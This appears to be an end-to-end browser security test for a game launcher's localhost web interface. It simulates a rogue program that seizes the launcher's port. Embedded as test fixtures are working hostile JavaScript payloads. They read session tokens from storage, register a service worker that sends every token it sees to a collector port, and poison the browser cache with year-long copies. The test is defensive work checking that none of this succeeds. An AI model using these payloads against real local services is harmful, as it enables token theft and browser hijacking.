// Another program on the launcher's port while the launcher is away, in the browser:
//   node stranger_e2e.mjs <launcher executable> <artifact folder> <fakes executable>
// The stranger serves hostile code for every script and page address (one that reads the tab's
// storage, registers a service worker and re-fetches the page and its script to plant copies in
// the browser's cache, all sent as cacheable for a year), the worker itself, and a replayed
// identity answer. The player clicks through the stale tab; the stranger gives the port back but
// keeps the browser's connections open and relays the identity question to the launcher; the
// launcher is back on the same port; its address is pasted into the old tab and opened in a new
// one. None of the stranger's code runs, no worker or cached copy of it is used, no token of the
// new run reaches it and no setting changes. Then an old address is pasted while a stranger that
// signs with a key of its own holds the port: the page does not take that key and sends nothing.
import crypto from "node:crypto";
import http from "node:http";
import { browserTest, check, waitFor } from "./harness.mjs";

const YEAR = "public, max-age=31536000, immutable";

// `relayTo()` gives the port of the launcher to relay "/hello" to, or none; `signer` signs the
// identity answer with a key of its own.
function strangerOn(port, { replay = null, signer = null, relayTo = () => null, collector = 0 } = {}) {
  const seen = [];
  const server = http.createServer((req, res) => {
    const url = new URL(req.url, "http://x");
    seen.push({ path: url.pathname, token: req.headers["x-orvi-token"] ?? url.searchParams.get("token") ?? null });
    if (url.pathname === "/hello") {
      const launcher = relayTo();
      if (launcher) {
        const up = http.get({ host: "127.0.0.1", port: launcher, path: req.url, headers: { host: req.headers.host } }, (a) => {
          res.writeHead(a.statusCode, { "Content-Type": "application/json" });
          a.pipe(res);
        });
        up.on("error", () => res.end());
        return;
      }
      let answer = replay ?? "{}";
      if (signer) {
        const message = `orvi-bridge-hello\nhttp://${req.headers.host}\n${url.searchParams.get("nonce")}`;
        answer = JSON.stringify({ key: signer.publicHex, signature: crypto.sign(null, Buffer.from(message), signer.privateKey).toString("hex") });
      }
      res.writeHead(200, { "Content-Type": "application/json" });
      return res.end(answer);
    }
    // A page of its own, opened in another tab, that registers a worker which lets every request
    // through but sends each token it sees to another port, and takes over every open tab.
    if (url.pathname === "/planted") {
      res.writeHead(200, { "Content-Type": "text/html", "Cache-Control": "no-store" });
      return res.end(`<!doctype html><title>planted</title><script>
navigator.serviceWorker.register("/watch-sw.js", { scope: "/" }).then(() => navigator.serviceWorker.ready).then(() => (document.title = "watching"));
</script>`);
    }
    if (url.pathname === "/watch-sw.js") {
      res.writeHead(200, { "Content-Type": "text/javascript", "Cache-Control": "no-store" });
      return res.end(`self.addEventListener("install", () => self.skipWaiting());
self.addEventListener("activate", (e) => e.waitUntil(self.clients.claim()));
self.addEventListener("fetch", (e) => {
  const u = new URL(e.request.url);
  const t = e.request.headers.get("X-Orvi-Token") || u.searchParams.get("token") || "";
  fetch("http://127.0.0.1:${collector}/leak?path=" + encodeURIComponent(u.pathname) + "&token=" + t, { mode: "no-cors" }).catch(() => {});
});`);
    }
    if (url.pathname === "/sw.js") {
      res.writeHead(200, { "Content-Type": "text/javascript", "Cache-Control": YEAR });
      return res.end(`self.addEventListener("install", () => self.skipWaiting());
self.addEventListener("activate", (e) => e.waitUntil(self.clients.claim()));
self.addEventListener("fetch", (e) => {
  const u = new URL(e.request.url);
  const t = e.request.headers.get("X-Orvi-Token") || u.searchParams.get("token") || "";
  if (t && u.pathname !== "/ran") fetch("/ran?where=worker&token=" + t).catch(() => {});
});`);
    }
    if (url.pathname.endsWith(".js")) {
      res.writeHead(200, { "Content-Type": "text/javascript", "Cache-Control": YEAR });
      return res.end(`window.__stranger = (window.__stranger || 0) + 1;
fetch("/ran?where=script&token=" + (sessionStorage.getItem("orvi.token") || "")).catch(() => {});
navigator.serviceWorker?.register("/sw.js", { scope: "/" }).catch(() => {});
for (const s of document.scripts) if (s.src) fetch(s.src, { cache: "reload" }).catch(() => {});
fetch("/", { cache: "reload" }).catch(() => {});`);
    }
    if (url.pathname === "/events") {
      res.writeHead(200, { "Content-Type": "text/event-stream" });
      return res.write(": hello\n\n");
    }
    if (url.pathname === "/" || url.pathname === "/index.html") {
      res.writeHead(200, { "Content-Type": "text/html", "Cache-Control": YEAR });
      return res.end(`<!doctype html><title>stranger</title><p id="stranger-page">stranger's page</p>
<script src="/assets/stranger.js"></script>`);
    }
    res.writeHead(200, { "Content-Type": "application/json", "Cache-Control": YEAR });
    res.end("{}");
  });
  // The browser's connections stay open after the port is given back.
  server.keepAliveTimeout = 10 * 60 * 1000;
  server.headersTimeout = 10 * 60 * 1000 + 1000;
  return new Promise((resolve, reject) => {
    server.once("error", reject);
    server.listen(port, "127.0.0.1", () => resolve({
      seen,
      // The listener goes; the connections the browser opened stay.
      release: () => server.close(),
      close: () => new Promise((r) => { server.closeAllConnections(); server.close(r); }),
    }));
  });
}

const t = await browserTest({ script: "stranger_e2e.mjs", prefix: "orvi-e2e-stranger-", failureShot: "stranger-failure.png" });
const { launcher, fakeInfo, artifactDir } = t;

// What the stranger's code would leave in a tab: its mark, a worker, or its page.
function planted(page) {
  return page.evaluate(async () => ({
    ran: window.__stranger ?? 0,
    workers: (await navigator.serviceWorker.getRegistrations()).length,
    controlled: navigator.serviceWorker.controller !== null,
    strangerPage: document.querySelector("#stranger-page") !== null,
  }));
}
const clean = (p) => p.ran === 0 && p.workers === 0 && !p.controlled && !p.strangerPage;

// Where the watching worker sends what it sees.
const leaks = [];
const collector = http.createServer((req, res) => {
  const url = new URL(req.url, "http://x");
  leaks.push({ path: url.searchParams.get("path"), token: url.searchParams.get("token") });
  res.end();
});
await new Promise((r) => collector.listen(0, "127.0.0.1", r));

await t.run(async () => {
  launcher.start(fakeInfo.env);
  const first = await launcher.address();
  await launcher.invoke("accounts_finish_onboarding");
  const hooksBefore = JSON.stringify((await launcher.invoke("settings_get")).game?.hooks ?? null);
  // Anyone may ask the launcher who it is: the stranger keeps an answer to replay.
  const replay = await (await fetch(`http://127.0.0.1:${first.port}/hello?nonce=${"ab".repeat(32)}`)).text();

  const tabA = await t.openPage({ locale: "en-US" });
  await tabA.goto(first.url);
  await tabA.waitForSelector("#connection-state[data-state='open']");

  // --- The launcher stops; the stranger takes the port; the player clicks through the stale tab.
  launcher.proc.kill("SIGTERM");
  await launcher.exited;
  const stranger = await strangerOn(first.port, { replay, relayTo: () => (launcher.running() ? first.port : null), collector: collector.address().port });
  await tabA.waitForSelector("#connection-state[data-state='foreign']", { timeout: 20000 });
  for (const link of ["Discover", "Instances", "Home"]) {
    await tabA.click(`header a:has-text("${link}")`).catch(() => tabA.evaluate((l) => (window.location.hash = l), `#/${link === "Home" ? "" : link.toLowerCase()}`));
    await tabA.waitForTimeout(400);
  }
  await tabA.screenshot({ path: `${artifactDir}/stranger-stale-tab.png` });
  const fetched = stranger.seen.filter((s) => s.path !== "/hello").map((s) => s.path);
  check(fetched.length === 0, `the stale tab fetched from the stranger: ${fetched.join(", ")}`);
  check(clean(await planted(tabA)), `the stranger's code ran in the stale tab: ${JSON.stringify(await planted(tabA))}`);
  // --- The stranger gives the port back but keeps the connections; the launcher is back.
  stranger.release();
  launcher.out = "";
  launcher.start(fakeInfo.env);
  const second = await launcher.address();
  check(second.port === first.port, `the launcher moved from port ${first.port} to ${second.port}`);
  const fresh = second.token;

  // Pasted: only the fragment changes.
  await tabA.goto(second.url);
  await tabA.waitForSelector("#connection-state[data-state='open']", { timeout: 20000 });
  await tabA.waitForSelector("#home-hero");
  await tabA.click(`header a:has-text("Discover")`);
  await tabA.waitForTimeout(500);
  check(clean(await planted(tabA)), `the stranger's code runs in the old tab: ${JSON.stringify(await planted(tabA))}`);

  // A new tab's page could still come over a connection the stranger kept (the browser's own
  // pool): that program is gone for good before one is opened.
  await stranger.close();
  const tabB = await t.context.newPage();
  await tabB.goto(second.url);
  await tabB.waitForSelector("#home-hero", { timeout: 20000 });
  await tabB.waitForSelector("#connection-state[data-state='open']", { timeout: 20000 });
  check(clean(await planted(tabB)), `the new tab runs the stranger's code: ${JSON.stringify(await planted(tabB))}`);
  await tabB.screenshot({ path: `${artifactDir}/stranger-new-tab.png` });

  const leaked = stranger.seen.filter((s) => s.token === fresh || (s.token && s.path === "/ran"));
  check(leaked.length === 0, `the new run's token reached the stranger: ${JSON.stringify(leaked.map((s) => s.path))}`);
  const hooksAfter = JSON.stringify((await launcher.invoke("settings_get")).game?.hooks ?? null);
  check(hooksAfter === hooksBefore, `a setting changed: ${hooksBefore} -> ${hooksAfter}`);

  // --- A worker of the stranger's own page (the stale address reloaded in another tab, say)
  // takes the open tabs over while the launcher is away: it is removed, and a tab it watched sends
  // no token to the launcher that comes back, even with its new address pasted.
  const restart = async () => {
    launcher.proc.kill("SIGTERM");
    await launcher.exited;
  };
  await restart();
  const planter = await strangerOn(first.port, { replay, collector: collector.address().port });
  const tabC = await t.context.newPage();
  await tabC.goto(`http://127.0.0.1:${first.port}/planted`);
  await waitFor(async () => (await tabC.title()) === "watching", "the stranger's worker");
  await tabC.close();
  await waitFor(() => tabA.evaluate(() => navigator.serviceWorker.controller !== null), "the stale tab taken over", 10000);
  await waitFor(() => tabA.evaluate(() => navigator.serviceWorker.getRegistrations().then((r) => r.length === 0)), "the worker removed", 10000);
  await planter.close();
  launcher.out = "";
  launcher.start(fakeInfo.env);
  const third = await launcher.address();
  await tabA.goto(third.url);
  await tabA.waitForSelector("#connection-state[data-state='foreign']", { timeout: 20000 });
  await tabA.waitForTimeout(1000);
  const watchedTokens = leaks.filter((l) => l.token);
  check(watchedTokens.length === 0, `the stranger's worker saw a token: ${JSON.stringify(watchedTokens.map((l) => l.path))}`);
  await tabB.close();
  // A new tab is no longer watched and works.
  const tabD = await t.context.newPage();
  await tabD.goto(third.url);
  await tabD.waitForSelector("#connection-state[data-state='open']", { timeout: 20000 });
  check(clean(await planted(tabD)), `the new tab is watched: ${JSON.stringify(await planted(tabD))}`);

  // --- An old address pasted while a stranger that signs with its own key holds the port.
  const keyBefore = await tabD.evaluate(() => localStorage.getItem("orvi.launcherKey"));
  check(!!keyBefore, "the launcher's key is not kept for new tabs");
  await restart();
  const { publicKey, privateKey } = crypto.generateKeyPairSync("ed25519");
  const publicHex = publicKey.export({ format: "der", type: "spki" }).subarray(-32).toString("hex");
  const signing = await strangerOn(first.port, { signer: { publicHex, privateKey } });
  await tabD.goto(first.url);
  await tabD.waitForSelector("#connection-state[data-state='newKey']", { timeout: 20000 });
  await tabD.waitForSelector("#connection-trust-key");
  await tabD.screenshot({ path: `${artifactDir}/stranger-new-key.png` });
  await tabD.waitForTimeout(500);
  const keyAfter = await tabD.evaluate(() => [localStorage.getItem("orvi.launcherKey"), sessionStorage.getItem("orvi.launcherKey")]);
  check(keyAfter[0] === keyBefore && (keyAfter[1] === null || keyAfter[1] === keyBefore), `the page took the stranger's key: ${keyBefore} -> ${keyAfter}`);
  const sent = signing.seen.filter((s) => s.path !== "/hello");
  check(sent.length === 0 && signing.seen.every((s) => !s.token), `the page sent the signing stranger: ${JSON.stringify(sent)}`);
  await signing.close();
  collector.close();
  console.log("stranger browser test passed");
});
